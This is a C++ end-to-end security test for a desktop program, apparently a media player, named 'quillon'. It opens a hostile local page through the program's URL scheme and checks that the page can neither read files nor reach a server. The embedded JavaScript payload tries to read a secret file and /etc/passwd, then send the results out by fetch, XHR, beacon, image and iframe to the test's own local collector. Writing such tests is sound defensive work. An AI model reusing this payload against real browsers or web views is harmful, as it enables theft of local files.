// The real program on its own X server, started with a "quillon:" address that names a
// hostile local page (what any web page can hand it through the registered scheme handler):
// the page tries to read a private file beside it and the system's files and to send them to a
// server of the test's own on 127.0.0.1. It runs to its end (its colour on the screen says how
// its reads went), reads nothing, and nothing reaches the server. Skipped where Xvfb or
// ImageMagick's import is not installed.
#include "main/core/quillon_address.h"
#include "tests/engines/engines/request_log.h"
#include "tests/support/gtest_qt.h"
#include "tests/support/temp_app_dir.h"

#include <QGuiApplication>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QImage>
#include <QProcess>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QThread>

#include <gtest/gtest.h>

#include <functional>

using namespace quillon::test;

namespace {

const QByteArray kSecret = "quillon-private-2c94d7";

// A child process ended (SIGTERM, then SIGKILL) however the test ends.
struct Child {
    QProcess p;
    ~Child() {
        if (p.state() == QProcess::NotRunning)
            return;
        p.terminate();
        if (!p.waitForFinished(15000)) {
            p.kill();
            p.waitForFinished(2000);
        }
    }
};

QByteArray readBytes(const QString& path) {
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

void write(const QString& path, const QByteArray& bytes) {
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly)) << path.toStdString();
    f.write(bytes);
}

// Runs the test's event loop (the server answers in it) until done() holds, ms pass or the
// program ends.
bool waitFor(const std::function<bool()>& done, int ms, const QProcess& program) {
    QElapsedTimer t;
    t.start();
    while (!done()) {
        if (t.elapsed() > ms || program.state() == QProcess::NotRunning)
            return done();
        QCoreApplication::processEvents(QEventLoop::AllEvents, 50);
        QThread::msleep(20);
    }
    return true;
}

// The probe's page: reads by every means, sends what it got by every means (a frame of the
// server's too), then colours itself green when every read was refused and magenta when any
// succeeded (red until then).
QByteArray hostilePage(const QString& collector) {
    QByteArray page = R"HTML(<html><head><meta charset="utf-8"><title>probe</title></head>
<body style="background:#c03030"><script>
function viaXhr(url) {
  return new Promise(function (resolve) {
    try {
      var x = new XMLHttpRequest();
      x.open("GET", url);
      x.onload = function () { resolve(x.responseText); };
      x.onerror = function () { resolve("refused"); };
      x.send();
    } catch (e) { resolve("refused"); }
  });
}
function viaFetch(url) {
  try {
    return fetch(url).then(function (r) { return r.text(); }, function () { return "refused"; });
  } catch (e) { return Promise.resolve("refused"); }
}
var tries = { xhrSibling: viaXhr("secret.txt"), fetchSibling: viaFetch("secret.txt"),
              xhrHostname: viaXhr("file:///etc/hostname"), fetchPasswd: viaFetch("file:///etc/passwd") };
var names = Object.keys(tries);
Promise.all(names.map(function (n) { return tries[n]; })).then(function (values) {
  var report = {};
  names.forEach(function (n, i) { report[n] = (values[i] || "").slice(0, 200); });
  var body = JSON.stringify(report);
  var to = "COLLECTOR";
  try { fetch(to + "/fetch", { method: "POST", body: body, mode: "no-cors" }).catch(function () {}); } catch (e) {}
  try { var x = new XMLHttpRequest(); x.open("POST", to + "/xhr"); x.send(body); } catch (e) {}
  try { navigator.sendBeacon(to + "/beacon", body); } catch (e) {}
  try { new Image().src = to + "/image?" + encodeURIComponent(body); } catch (e) {}
  var refused = names.every(function (n) { return report[n] === "refused"; });
  try {
    var frame = document.createElement("iframe");
    frame.src = to + "/frame?" + encodeURIComponent(body);
    document.body.appendChild(frame);
  } catch (e) {}
  document.body.style.background = refused ? "#20c020" : "#c020c0";
});
</script></body></html>
)HTML";
    page.replace("COLLECTOR", collector.toUtf8());
    return page;
}

TEST(LocalPagesE2E, AQuillonAddressNamingAHostilePageGivesItNoFileAndNoServer) {
    const QString xvfb = QStandardPaths::findExecutable(QStringLiteral("Xvfb"));
    if (xvfb.isEmpty() || QStandardPaths::findExecutable(QStringLiteral("import")).isEmpty())
        GTEST_SKIP() << "needs Xvfb and ImageMagick";
    TempAppDir app;
    ASSERT_TRUE(QFileInfo::exists(app.file(QStringLiteral("quillon"))));
    QTemporaryDir home, downloads;
    ASSERT_TRUE(home.isValid() && downloads.isValid());
    RequestLog log;
    ASSERT_TRUE(log.listening());

    write(downloads.filePath(QStringLiteral("secret.txt")), kSecret + "\n");
    const QString page = downloads.filePath(QStringLiteral("probe.htm"));
    write(page, hostilePage(log.base()));
    const QByteArray hostname = readBytes(QStringLiteral("/etc/hostname")).trimmed();

    Child server;
    const QString displayFile = app.file(QStringLiteral("display.txt"));
    server.p.setStandardOutputFile(displayFile);
    server.p.start(xvfb, {QStringLiteral("-displayfd"), QStringLiteral("1"),
                          QStringLiteral("-screen"), QStringLiteral("0"),
                          QStringLiteral("1280x800x24"), QStringLiteral("-nolisten"),
                          QStringLiteral("tcp")});
    QString display;
    ASSERT_TRUE(waitFor(
        [&] {
            display = QString::fromUtf8(readBytes(displayFile)).trimmed();
            return !display.isEmpty();
        },
        10000, server.p))
        << "Xvfb gave no display";

    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(QStringLiteral("DISPLAY"), u':' + display);
    env.remove(QStringLiteral("WAYLAND_DISPLAY"));
    env.insert(QStringLiteral("HOME"), home.path());
    env.remove(QStringLiteral("XDG_DATA_HOME"));
    env.insert(QStringLiteral("QT_QPA_PLATFORM"), QStringLiteral("xcb"));
    env.insert(QStringLiteral("QUILLON_MPV_AO"), QStringLiteral("null"));
    const QString logPath = app.file(QStringLiteral("test.log"));
    env.insert(QStringLiteral("QUILLON_TEST_LOG"), logPath);
    env.insert(QStringLiteral("QUILLON_DIALOG_LOG"), app.file(QStringLiteral("dialogs.log")));

    Child program;
    program.p.setProcessEnvironment(env);
    program.p.setProcessChannelMode(QProcess::ForwardedErrorChannel);
    // As the desktop's URL handler starts it for a "quillon:" link on a web page.
    program.p.start(app.file(QStringLiteral("quillon")), {quillon::quillonAddressFor(page)});
    ASSERT_TRUE(waitFor([&] { return readBytes(logPath).contains("ready"); }, 60000, program.p))
        << "no start";

    // The page ran to its end: its colour shows in the player window.
    const QString shot = app.file(QStringLiteral("shot.png"));
    int green = 0, magenta = 0;
    const auto look = [&] {
        QProcess import;
        import.setProcessEnvironment(env);
        import.start(QStringLiteral("import"), {QStringLiteral("-window"), QStringLiteral("root"), shot});
        if (!import.waitForFinished(20000)) {
            import.kill();
            import.waitForFinished(2000);
            return false;
        }
        const QImage image = QImage(shot).convertToFormat(QImage::Format_RGB32);
        green = magenta = 0;
        for (int y = 0; y < image.height(); y += 4)
            for (int x = 0; x < image.width(); x += 4) {
                const QRgb px = image.pixel(x, y) & 0xF0F0F0;
                green += px == (qRgb(0x20, 0xc0, 0x20) & 0xF0F0F0);
                magenta += px == (qRgb(0xc0, 0x20, 0xc0) & 0xF0F0F0);
            }
        return green > 500 || magenta > 500;
    };
    const bool finished = waitFor(look, 60000, program.p);
    ASSERT_TRUE(finished)
        << "the page never finished; the program's log:\n" << readBytes(logPath).constData()
        << "\nthe server saw:\n" << log.all().constData();
    EXPECT_GT(green, 500) << "a read succeeded (magenta " << magenta << ")";
    waitFor([] { return false; }, 1500, program.p); // whatever it sent arrives meanwhile

    const QByteArray sent = log.all();
    EXPECT_FALSE(sent.contains(kSecret)) << sent.constData();
    EXPECT_FALSE(sent.contains("root%3Ax") || sent.contains("root:x")) << sent.constData();
    if (hostname.size() >= 3) {
        EXPECT_FALSE(sent.contains(hostname)) << sent.constData();
    }
    // Not even the page's own report left: a local page has no server to talk to.
    EXPECT_EQ(log.count(), 0) << sent.constData();
    EXPECT_EQ(program.p.state(), QProcess::Running) << "the program ended";
}

} // namespace

int main(int argc, char** argv) {
    QGuiApplication app(argc, argv);
    ::testing::InitGoogleTest(&argc, argv);
    return RUN_ALL_TESTS();
}
